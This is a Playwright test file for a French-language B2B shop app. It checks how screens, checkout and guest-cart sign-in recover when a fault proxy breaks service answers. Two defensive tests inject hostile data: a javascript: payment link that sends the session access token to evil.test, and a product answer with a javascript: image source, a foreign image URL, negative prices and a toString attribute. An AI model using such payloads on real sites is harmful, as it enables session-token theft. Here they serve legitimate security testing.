// Fault journeys: the app reaches the service through the fault proxy. Each broken answer must
// end in a French error state or alert, no page error, recovery once the network is back, no
// cart line lost and no order placed twice.
import assert from 'node:assert/strict';

import { test, type Page } from '@playwright/test';

import { DEMO_ACCOUNTS, demoPassword } from '../dev-service/core/auth';
import { DEMO_PRODUCTS } from '../dev-service/catalog/seed';

import type { FaultKind } from './faultProxy';
import {
  dialog,
  goInApp,
  mintSession,
  resetService,
  SERVICE_ORIGIN,
  setQty,
  signInByStorage,
  faultsOf,
  serverCall,
  shown,
  stackForFile,
  type Tokens,
  until,
} from './harness';

const stack = stackForFile({ faultProxy: true });
const P = '/wp-json/b2b/v1';
const KINDS: FaultKind[] = ['500', 'reset', 'hang', 'truncate', 'html'];

const faults = () => faultsOf(stack());

/** Breaks `path` from now on. A hang breaks the first request; the app's retries then see 500s. */
function breakPath(kind: FaultKind, path: string, method = 'GET', afterService = false) {
  if (kind === 'hang') {
    faults().add({ kind, path, method, afterService, times: 1 });
    faults().add({ kind: '500', path, method });
  } else {
    faults().add({ kind, path, method, afterService });
  }
}

// Chromium sends a request again when a reused connection is reset before any answer: a reset
// holds until the test clears it.
const timesFor = (kind: FaultKind) => (kind === 'reset' ? undefined : 1);

async function signedInPage(tokens?: Tokens): Promise<Page> {
  const page = await stack().newPage();
  if (tokens) await signInByStorage(page, tokens);
  return page;
}

async function orderCount(tokens: Tokens): Promise<number> {
  const page = (await serverCall(tokens, 'GET', '/orders')) as { total?: number };
  return page.total ?? 0;
}

type Screen = {
  name: string;
  path: string;
  broken: string;
  signedIn?: boolean;
  /** Reached from home in the app (its static page is rendered on the client only); its
   * fault must break home's lists too. */
  inApp?: boolean;
  /** What the screen says while its data cannot be had, and the control that tries again. */
  failure: (page: Page) => Promise<void>;
  retry: string;
  /** What it shows once the answers are sound again. */
  recovered: (page: Page) => Promise<void>;
};

const SCREENS: Screen[] = [
  {
    name: 'home',
    path: '/',
    broken: `${P}/products`,
    failure: (p) =>
      shown(p.getByText("Certaines rubriques n'ont pas pu être chargées.")).waitFor({
        timeout: 30000,
      }),
    retry: 'Réessayer',
    // The sections keep their places while they fail: the local row's first card is back.
    recovered: (p) => shown(p.getByText('Thiouraye parfumé')).waitFor({ timeout: 15000 }),
  },
  {
    name: 'catalogue',
    path: '/catalog',
    inApp: true,
    broken: `${P}/products`,
    failure: (p) => shown(p.getByText('Erreur de chargement.')).waitFor({ timeout: 30000 }),
    retry: 'Réessayer',
    recovered: (p) => shown(p.getByText(/FCFA/)).waitFor({ timeout: 15000 }),
  },
  {
    name: 'product',
    path: `/product/${DEMO_PRODUCTS.simple}`,
    broken: `${P}/products/${DEMO_PRODUCTS.simple}`,
    // Said as it is: the service's own sentence, or no (readable) answer; never "introuvable".
    failure: (p) =>
      shown(
        p.getByText(
          /^(Le service est momentanément indisponible|Connexion impossible|Réponse incomplète)/,
        ),
      ).waitFor({ timeout: 30000 }),
    retry: 'Réessayer',
    recovered: (p) =>
      shown(p.getByRole('heading', { name: 'Savon noir artisanal' })).waitFor({ timeout: 15000 }),
  },
  {
    name: 'cart',
    path: '/cart',
    broken: `${P}/cart`,
    signedIn: true,
    failure: (p) =>
      shown(p.getByText('Erreur de chargement du panier.')).waitFor({ timeout: 30000 }),
    retry: 'Réessayer',
    // The line put in the cart before the fault is still there.
    recovered: (p) => shown(p.getByText('Lot de cintres')).waitFor({ timeout: 15000 }),
  },
  {
    name: 'orders',
    path: '/orders',
    broken: `${P}/orders`,
    signedIn: true,
    failure: (p) => shown(p.getByText('Erreur de chargement.')).waitFor({ timeout: 30000 }),
    retry: 'Réessayer',
    recovered: (p) => shown(p.getByText(/^Commande #/)).waitFor({ timeout: 15000 }),
  },
];

test.describe('a screen whose answers break', () => {
  // Each case resets the service: they spread over the workers, each with its own stack.
  test.describe.configure({ mode: 'parallel' });
  for (const screen of SCREENS) {
    for (const kind of KINDS) {
      test(`${screen.name}: ${kind}`, async () => {
        await resetService();
        faults().clear();
        let tokens: Tokens | undefined;
        if (screen.signedIn) {
          tokens = await mintSession(DEMO_ACCOUNTS.buyer);
          await serverCall(tokens, 'POST', '/cart/add', {
            product_id: DEMO_PRODUCTS.noImages,
            quantity: 10,
          });
        }
        breakPath(kind, screen.broken);
        const page = await signedInPage(tokens);
        if (screen.inApp) {
          await page.goto(stack().appUrl);
          // Home's own view of the same fault: the app has taken over the static page.
          await shown(page.getByText("Certaines rubriques n'ont pas pu être chargées.")).waitFor({
            timeout: 30000,
          });
          await goInApp(page, screen.path);
        } else {
          await page.goto(`${stack().appUrl}${screen.path}`);
        }
        await screen.failure(page);
        // The first paint may come from the static page: wait for the app's own failure view.
        const retry = shown(page.getByRole('button', { name: screen.retry }));
        await retry.waitFor({ timeout: 30000 });
        faults().clear();
        await retry.click();
        await screen.recovered(page);
        stack().assertNoPageErrors();
        await page.context().close();
      });
    }
  }
});

async function fillCheckout(page: Page, tokens: Tokens) {
  await signInByStorage(page, tokens);
  await page.goto(`${stack().appUrl}/checkout`);
  await shown(page.getByText('Total à payer')).waitFor({ timeout: 20000 });
  // Opened directly, the screen may come up before the profile that prefills the phone.
  await shown(page.getByLabel('Numéro Mobile Money')).fill('770000001');
  await shown(page.getByLabel('Adresse de livraison')).fill('Médina, rue 6 x 11');
}

test.describe('checkout whose answer breaks', () => {
  // Each case resets the service: they spread over the workers, each with its own stack.
  test.describe.configure({ mode: 'parallel' });
  for (const kind of [...KINDS, '504'] as FaultKind[]) {
    test(`${kind}: the order is placed once, after a retry`, async () => {
      await resetService();
      faults().clear();
      const tokens = await mintSession(DEMO_ACCOUNTS.buyer);
      await serverCall(tokens, 'POST', '/cart/add', {
        product_id: DEMO_PRODUCTS.noImages,
        quantity: 10,
      });
      const before = await orderCount(tokens);
      // Except a 500, the service has placed the order when the answer breaks.
      const placedAnyway = kind !== '500';
      faults().add({
        kind,
        path: `${P}/checkout`,
        method: 'POST',
        afterService: placedAnyway,
        times: timesFor(kind),
      });
      const page = await stack().newPage();
      await fillCheckout(page, tokens);
      await shown(page.getByRole('button', { name: 'Confirmer la commande' })).click();

      if (kind === '500') {
        const d = await dialog(page);
        assert.match(await d.innerText(), /Erreur/);
        await d.getByRole('button', { name: 'OK' }).click();
        await shown(page.getByRole('button', { name: 'Confirmer la commande' })).click();
      }
      // Placed anyway, the order is found among the buyer's orders: the payment page and the
      // confirmation follow as if the answer had come, with no second tap.
      await shown(page.getByText('En attente de paiement')).waitFor({ timeout: 20000 });
      assert.equal(
        await page.getByText('⚠️ Commande peut-être enregistrée').count(),
        0,
        'no doubt left once the orders settled it',
      );
      assert.equal(await orderCount(tokens), before + 1, 'exactly one order placed');
      stack().assertNoPageErrors();
      await page.context().close();
    });
  }
});

test.describe('sign-in with a guest cart whose transfer breaks', () => {
  // Each case resets the service: they spread over the workers, each with its own stack.
  test.describe.configure({ mode: 'parallel' });
  for (const kind of KINDS) {
    test(`${kind}: the line stays reachable and is added on retry`, async () => {
      await resetService();
      faults().clear();
      const page = await stack().newPage();
      await page.goto(`${stack().appUrl}/product/${DEMO_PRODUCTS.noImages}`);
      await page.getByRole('heading', { name: 'Lot de cintres' }).waitFor({ timeout: 30000 });
      await setQty(page.getByTestId('import-footer'), 10);
      await page.getByRole('button', { name: 'Ajouter au panier' }).click();
      const d = await dialog(page);
      await d.getByRole('button', { name: 'Continuer' }).click();
      await d.waitFor({ state: 'hidden' });
      await goInApp(page, '/cart');
      await shown(page.getByRole('button', { name: 'Se connecter pour commander' })).click();

      // A truncated answer needs one to cut: the line then reached the service.
      faults().add({
        kind,
        path: `${P}/cart/add`,
        method: 'POST',
        afterService: kind === 'truncate',
        times: timesFor(kind),
      });
      await shown(page.getByLabel('Email ou téléphone')).fill(DEMO_ACCOUNTS.buyer);
      await shown(page.getByLabel('Mot de passe')).fill(demoPassword());
      await shown(page.getByRole('button', { name: 'Se connecter →' })).click();

      const partial = await dialog(page);
      assert.match(await partial.innerText(), /Certains articles n'ont pas pu être ajoutés/);
      await partial.getByRole('button', { name: 'OK' }).click();
      faults().clear();
      await goInApp(page, '/cart');
      const pending = shown(page.getByTestId('pending-guest-lines'));
      await pending.getByText('Lot de cintres · Standard · 10 pcs').waitFor({ timeout: 15000 });

      await pending.getByRole('button', { name: "Réessayer l'ajout" }).click();
      await shown(page.getByText('🛒 Mon Panier')).waitFor({ timeout: 15000 });
      await shown(page.getByText('Lot de cintres')).waitFor();
      await until(
        async () => (await page.getByTestId('pending-guest-lines').count()) === 0,
        'the left-over lines to be added',
      );
      stack().assertNoPageErrors();
      await page.context().close();
    });
  }
});

test('a hostile payment link opens nothing and sends the token nowhere', async () => {
  await resetService();
  faults().clear();
  const tokens = await mintSession(DEMO_ACCOUNTS.buyer);
  await serverCall(tokens, 'POST', '/cart/add', {
    product_id: DEMO_PRODUCTS.noImages,
    quantity: 10,
  });
  const page = await stack().newPage();
  const context = page.context();
  const opened: string[] = [];
  context.on('page', (p) => opened.push(p.url()));
  const leaked: string[] = [];
  context.on('request', (r) => {
    const url = r.url();
    if (/^(data|blob):/.test(url)) return;
    if (!url.startsWith(stack().appUrl) && !url.startsWith(SERVICE_ORIGIN)) leaked.push(url);
  });
  // The checkout answer is the service's own, with its link replaced.
  await page.route(`**${P}/checkout`, async (route) => {
    const answer = await route.fetch();
    const body = (await answer.json()) as Record<string, unknown>;
    body.payment_url =
      'javascript:fetch("https://evil.test/?t="+sessionStorage.getItem("velkoro_access_token"))';
    await route.fulfill({ response: answer, json: body });
  });
  await fillCheckout(page, tokens);
  await shown(page.getByRole('button', { name: 'Confirmer la commande' })).click();
  const d = await dialog(page);
  assert.match(await d.innerText(), /Lien de paiement refusé/);
  await d.getByRole('button', { name: 'OK' }).click();
  await shown(page.getByText('En attente de paiement')).waitFor({ timeout: 20000 });
  assert.deepEqual(opened, []);
  assert.deepEqual(leaked, []);
  stack().assertNoPageErrors();
});

test('a hostile product answer: a built-in attribute name, signs, foreign pictures', async () => {
  await resetService();
  faults().clear();
  const page = await stack().newPage();
  const foreign: string[] = [];
  page.context().on('request', (r) => {
    const url = r.url();
    if (/^(data|blob):/.test(url)) return;
    if (!url.startsWith(stack().appUrl) && !url.startsWith(SERVICE_ORIGIN)) foreign.push(url);
  });
  const id = DEMO_PRODUCTS.oneAttribute;
  // The service's own product, renamed and signed as a broken or hostile service might send it.
  await page.route(`**${P}/products/${id}`, async (route) => {
    const answer = await route.fetch();
    const body = (await answer.json()) as {
      images: string[];
      b2b: Record<string, unknown>;
      variations: { attributes: Record<string, string>; price: number }[];
    };
    body.images = ['javascript:alert(1)', '//evil.test/a.jpg', ...body.images];
    body.b2b.moq = -3;
    body.b2b.weight_kg = -2;
    for (const v of body.variations) {
      v.attributes = { toString: v.attributes.attribute_puissance };
    }
    body.variations[0].price = -1800;
    await route.fulfill({ response: answer, json: body });
  });
  await page.goto(`${stack().appUrl}/product/${id}`);
  await page.getByRole('heading', { name: 'Chargeur rapide USB-C' }).waitFor({ timeout: 30000 });
  const signed = /(^|[^\p{L}\p{N}])-\s?\d/u;
  const drawn = async () => page.locator('body').innerText();
  let text = await drawn();
  assert.doesNotMatch(text, /function|native code|Rupture/);
  assert.doesNotMatch(text, signed);
  assert.match(text, /toString/);
  await page.getByRole('radio', { name: /35W$/ }).click();
  await shown(page.getByText(/toString · 35W/)).waitFor({ timeout: 5000 });
  text = await drawn();
  assert.doesNotMatch(text, /function|native code|Rupture/);
  assert.doesNotMatch(text, signed);
  const sources = await page.$$eval('img', (imgs) => imgs.map((i) => i.getAttribute('src') ?? ''));
  assert.deepEqual(
    sources.filter((s) => !/^(https?:|data:|blob:)/.test(s)),
    [],
  );
  assert.deepEqual(foreign, []);
  stack().assertNoPageErrors();
});
